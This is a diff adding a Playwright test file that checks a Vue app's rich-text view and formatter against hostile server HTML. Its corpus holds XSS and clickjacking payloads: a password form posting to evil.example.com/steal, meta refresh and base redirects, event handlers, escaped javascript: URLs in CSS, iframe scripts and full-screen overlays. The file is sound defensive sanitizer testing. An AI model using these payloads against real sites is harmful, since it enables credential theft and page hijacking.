@@ -1,0 +1,249 @@
+import { test, expect, type Page } from '@playwright/test'
+import vue from '@vitejs/plugin-vue'
+import { build, type Rolldown } from 'vite'
+
+// Hostile server HTML through the app's own rich-text view and formatter in real Chromium:
+// nothing may run, navigate, open a window, keep a form or lay a box over the app.
+
+const LAB_PATH = '/__lab/richtext.html'
+let labJs = ''
+let labCss = ''
+
+test.beforeAll(async () => {
+  const out = await build({
+    configFile: false,
+    root: process.cwd(),
+    logLevel: 'silent',
+    plugins: [vue()],
+    define: { 'process.env.NODE_ENV': '"production"' },
+    build: {
+      write: false,
+      minify: false,
+      cssCodeSplit: false,
+      lib: { entry: 'e2e/richtext-lab.ts', formats: ['iife'], name: 'richLabBundle', fileName: () => 'lab.js' },
+    },
+  })
+  const files = (Array.isArray(out) ? out : [out as Rolldown.RolldownOutput]).flatMap((o) => o.output)
+  for (const f of files) {
+    if (f.type === 'chunk') labJs += f.code
+    else if (f.fileName.endsWith('.css')) labCss += String(f.source)
+  }
+  expect(labJs).toContain('richLab')
+})
+
+interface Watch {
+  dialogs: string[]
+  popups: Page[]
+  /** Addresses the lab's own tab was sent to (answered with 204, so the tab stays). */
+  left: string[]
+}
+
+/** Opens the lab page; everything off it gets a stand-in page, so no test reaches the network. */
+async function openLab(page: Page): Promise<Watch> {
+  const watch: Watch = { dialogs: [], popups: [], left: [] }
+  const origin = new URL(test.info().project.use.baseURL!).origin
+  let labOpen = false
+  // Outside pages get a stand-in (not a 204: Chromium opens no window for an empty answer, which would hide one).
+  await page.context().route(
+    (url) => !url.href.startsWith(origin + '/__lab/'),
+    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: '站外' }),
+  )
+  // Once the lab is open, its own tab is answered 204 wherever it is sent, so it stays where it is.
+  await page.route('**/*', (route) => {
+    const req = route.request()
+    if (!labOpen || !req.isNavigationRequest()) return route.fallback()
+    watch.left.push(req.url())
+    return route.fulfill({ status: 204, body: '' })
+  })
+  await page.route(`**${LAB_PATH}`, (route) =>
+    labOpen
+      ? route.fallback()
+      : route.fulfill({
+          contentType: 'text/html; charset=utf-8',
+          body: '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><link rel="stylesheet" href="lab.css"></head><body><main id="top"><div id="view"></div><div id="raw"></div></main><script src="lab.js"></script></body></html>',
+        }),
+  )
+  await page.route('**/__lab/lab.js', (route) => route.fulfill({ contentType: 'text/javascript', body: labJs }))
+  await page.route('**/__lab/lab.css', (route) => route.fulfill({ contentType: 'text/css', body: labCss }))
+  page.on('dialog', (d) => {
+    watch.dialogs.push(d.message())
+    void d.dismiss()
+  })
+  page.on('popup', (p) => watch.popups.push(p))
+  await page.addInitScript(() => {
+    const w = window as unknown as { __ran: number[]; __navigations: string[] }
+    w.__ran = []
+    w.__navigations = []
+    // Every attempt to leave or change the page is noted and held back, so the next payload still runs here.
+    const nav = (window as unknown as { navigation: EventTarget }).navigation
+    nav.addEventListener('navigate', (e) => {
+      const ev = e as Event & { destination: { url: string }; cancelable: boolean }
+      w.__navigations.push(ev.destination.url)
+      if (ev.cancelable) ev.preventDefault()
+    })
+  })
+  await page.goto(LAB_PATH)
+  await page.waitForFunction(() => 'richLab' in window)
+  labOpen = true
+  return watch
+}
+
+/** Waits until every window opened so far has been announced: a window opened last comes last. */
+async function windowsSettled(page: Page, watch: Watch): Promise<string[]> {
+  const barrier = page.waitForEvent('popup', (p) => p.url().endsWith('#window-barrier'))
+  await page.evaluate(() => window.open('about:blank#window-barrier'))
+  await barrier
+  const opened = watch.popups.filter((p) => !p.url().endsWith('#window-barrier'))
+  return Promise.all(
+    opened.map(async (p) => {
+      await p.waitForLoadState('domcontentloaded').catch(() => {})
+      return p.url()
+    }),
+  )
+}
+
+const CORPUS: [string, string][] = [
+  ['a password form posting away', '<form action="https://evil.example.com/steal" method="post"><input type="password" name="pw" value="s3cret"><button type="submit">登录</button></form>'],
+  ['an image button with a form address', '<input type="image" src="https://img.example.com/go.png" formaction="https://evil.example.com/">'],
+  ['a list box and a text box', '<select name="p"><option>北京</option></select><textarea name="t">说明</textarea>'],
+  ['an open dialog', '<dialog open>系统公告</dialog>'],
+  ['a popover with its button', '<div popover id="pop">浮层</div><button popovertarget="pop">打开</button>'],
+  ['a popover that is open by a trigger on text', '<div popover="manual" id="pop2">浮层</div><span popovertarget="pop2" popovertargetaction="show">打开</span>'],
+  ['a command button for a modal dialog', '<button command="show-modal" commandfor="dlg">打开</button><dialog id="dlg">对话</dialog>'],
+  ['an in-text jump', '<a href="#top">回到顶部</a>'],
+  ['an in-text jump that names a page of the app', '<a href="#/pages/my/my">个人中心</a>'],
+  ['image-map areas', '<img src="https://img.example.com/map.png" usemap="#m" width="40" height="40"><map name="m"><area shape="rect" coords="0,0,20,20" href="#/pages/login/login"><area shape="rect" coords="20,0,40,20" href="#top"></map>'],
+  ['an ftp link', '<a href="ftp://files.example.com/a.pdf">下载</a>'],
+  ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(0, 0, 0);">遮罩</div>'],
+  ['an escaped fixed overlay', '<div style="posit\\69on: fixed; inset: 0; z-index: 99999;">遮罩</div>'],
+  ['a sticky overlay', '<div style="position: sticky; top: 0; height: 100vh; z-index: 99999;">遮罩</div>'],
+  ['a fixed overlay through a variable', '<div style="--p: fixed; position: var(--p); inset: 0;">遮罩</div>'],
+  ['the kit\'s own overlay class', '<div class="van-overlay">遮罩</div>'],
+  ['a style element', '<style>main { position: fixed; inset: 0; }</style>'],
+  ['a hex-escaped script address', '<p style="background: url(&quot;\\6a avascript:alert(1)&quot;)">x</p>'],
+  ['a line continuation in a script address', '<p style="background: url(&quot;java\\\nscript:alert(1)&quot;)">x</p>'],
+  ['a plain web address in a style', '<p style="background-image: url(http://track.example.com/p.png)">x</p>'],
+  ['a comment opener hidden in a string', '<p style="content: &quot;/*&quot;; background-image: url(/uploads/p.png); content: &quot;*/&quot;">x</p>'],
+  ['a picture with an escaped address in its style', '<img src="https://img.example.com/a.png" style="background-image: url(&quot;\\68ttp://track.example.com/p.png&quot;)">'],
+  ['a fixed picture', '<img src="https://img.example.com/a.png" style="position: fixed; inset: 0; width: 100vw;">'],
+  ['handlers and script addresses', '<img src="x" onerror="__ran.push(1)"><details open ontoggle="__ran.push(2)"><summary>展开</summary></details><a href="javascript:__ran.push(3)">点我</a>'],
+  ['frames, refresh and base', '<iframe srcdoc="<script>parent.__ran.push(4)</script>"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example.com/"><base href="https://evil.example.com/">'],
+  ['a script element', '<script>__ran.push(5);alert(5)</script>'],
+]
+
+/** What the shown markup still holds that it must not, and what acting on it did. */
+async function inspect(page: Page, act: boolean): Promise<string[]> {
+  return page.evaluate(async (act) => {
+    const w = window as unknown as { __ran: number[]; __navigations: string[] }
+    const root = document.querySelector('main')!
+    const found: string[] = []
+    const bad = 'form, input, button, select, textarea, dialog, [popover], [popovertarget], [command], [commandfor], script, style, iframe, meta, base, link'
+    for (const el of root.querySelectorAll(bad)) found.push(`<${el.tagName.toLowerCase()}>`)
+    for (const el of root.querySelectorAll<HTMLElement>('*')) {
+      const pos = getComputedStyle(el).position
+      if (pos === 'fixed' || pos === 'sticky') found.push(`${el.tagName.toLowerCase()} is ${pos}`)
+      // The declarations as Chromium's own CSS parser read them.
+      for (let i = 0; i < el.style.length; i++) {
+        const prop = el.style.item(i)
+        const value = el.style.getPropertyValue(prop)
+        for (const m of value.matchAll(/url\(\s*(?:"([^"]*)"|'([^']*)'|([^)]*))/g)) {
+          const address = m[1] ?? m[2] ?? m[3] ?? ''
+          if (!/^https:\/\//.test(address.trim())) found.push(`${prop}: url(${address})`)
+        }
+      }
+    }
+    if (act) {
+      // Links and text are tapped; a form or control found above already fails, and submitting it would take the tab.
+      for (const el of root.querySelectorAll<HTMLElement>('a, area, summary, label, span, div')) el.click()
+      await new Promise((r) => requestAnimationFrame(() => setTimeout(r)))
+    }
+    if (document.querySelector(':popover-open, dialog[open], :modal')) found.push('something in the top layer')
+    if (w.__ran.length) found.push(`ran ${w.__ran.join(',')}`)
+    for (const url of w.__navigations) found.push(`navigated to ${url}`)
+    w.__ran.length = 0
+    w.__navigations.length = 0
+    return found
+  }, act)
+}
+
+test.describe('hostile server HTML in Chromium', () => {
+  test('through the rich-text view: nothing runs, navigates, opens a window, keeps a form or covers the app', async ({ page }) => {
+    const watch = await openLab(page)
+    const labUrl = page.url()
+    const report: Record<string, string[]> = {}
+    for (const [name, payload] of CORPUS) {
+      await page.evaluate((html) => (window as unknown as { richLab: { show(h: string): Promise<void> } }).richLab.show(html), `<p>正文</p>${payload}`)
+      await expect(page.locator('#view')).toContainText('正文')
+      report[name] = await inspect(page, true)
+    }
+    expect(report).toEqual(Object.fromEntries(CORPUS.map(([name]) => [name, []])))
+    expect(await windowsSettled(page, watch)).toEqual([])
+    expect(watch.left).toEqual([])
+    expect(watch.dialogs).toEqual([])
+    expect(page.url()).toBe(labUrl)
+  })
+
+  test('through the formatter: its output, pictures fitted, holds nothing unsafe either', async ({ page }) => {
+    const watch = await openLab(page)
+    const report: Record<string, string[]> = {}
+    for (const [name, payload] of CORPUS) {
+      await page.evaluate((html) => (window as unknown as { richLab: { showFormatted(h: string): void } }).richLab.showFormatted(html), `<p>正文</p>${payload}`)
+      await expect(page.locator('#raw')).toContainText('正文')
+      report[name] = await inspect(page, false)
+    }
+    expect(report).toEqual(Object.fromEntries(CORPUS.map(([name]) => [name, []])))
+    expect(watch.left).toEqual([])
+    expect(watch.dialogs).toEqual([])
+    const fitted = page.locator('#raw img')
+    await page.evaluate(() =>
+      (window as unknown as { richLab: { showFormatted(h: string): void } }).richLab.showFormatted(
+        '<p>正文</p><img src="https://img.example.com/a.png" width="900" style="border: 2px solid; background-image: url(&quot;\\6a avascript:alert(1)&quot;)">',
+      ),
+    )
+    await expect(fitted).toHaveCSS('max-width', '100%')
+    await expect(fitted).toHaveCSS('background-image', 'none')
+  })
+
+  test('ordinary brochure HTML keeps its text, table, pictures, styles and web links; a jump scrolls within the text', async ({ page }) => {
+    const watch = await openLab(page)
+    const labUrl = page.url()
+    const filler = Array.from({ length: 80 }, (_, i) => `<p>第${i + 1}条 内容</p>`).join('')
+    await page.evaluate(
+      (html) => (window as unknown as { richLab: { show(h: string): Promise<void> } }).richLab.show(html),
+      '<p style="text-align: center; color: rgb(200, 0, 0);">招生章程</p>' +
+        '<p><a href="#s2">见第二节</a> <a href="https://www.example.edu.cn/zs">招生网</a></p>' +
+        '<p style="color: rgb(0, 120, 0); position: fixed; top: 0px; font-size: 18px;">报名须知</p>' +
+        '<table><tbody><tr><td style="width: 120px;">计算机</td><td>60</td></tr></tbody></table>' +
+        '<img src="https://img.example.com/map.png" usemap="#m" width="60" height="60" alt="校园图"><map name="m"><area shape="rect" coords="0,0,60,60" href="https://map.example.edu.cn/" alt="地图"></map>' +
+        filler +
+        '<h3 id="s2">第二节 录取规则</h3>' +
+        filler,
+    )
+    const view = page.locator('#view')
+    await expect(view.locator('p').first()).toHaveCSS('text-align', 'center')
+    await expect(view.locator('p').first()).toHaveCSS('color', 'rgb(200, 0, 0)')
+    await expect(view.getByRole('cell', { name: '计算机' })).toHaveCSS('width', '120px')
+    // The placement goes, the rest of the style stays.
+    const notice = view.getByText('报名须知')
+    await expect(notice).toHaveCSS('position', 'static')
+    await expect(notice).toHaveCSS('color', 'rgb(0, 120, 0)')
+    await expect(notice).toHaveCSS('font-size', '18px')
+    await expect(view.getByRole('img', { name: '校园图' })).toHaveAttribute('src', 'https://img.example.com/map.png')
+
+    const heading = view.getByRole('heading', { name: '第二节 录取规则' })
+    await expect(heading).not.toBeInViewport()
+    await view.getByRole('link', { name: '见第二节' }).click()
+    await expect(heading).toBeInViewport()
+    expect(page.url()).toBe(labUrl)
+
+    const popup = page.waitForEvent('popup')
+    await view.getByRole('link', { name: '招生网' }).click()
+    await (await popup).waitForURL('https://www.example.edu.cn/zs')
+
+    const mapPopup = page.waitForEvent('popup')
+    await view.locator('area').evaluate((a: HTMLElement) => a.click())
+    await (await mapPopup).waitForURL('https://map.example.edu.cn/')
+    expect(page.url()).toBe(labUrl)
+    expect(watch.left).toEqual([])
+  })
+})
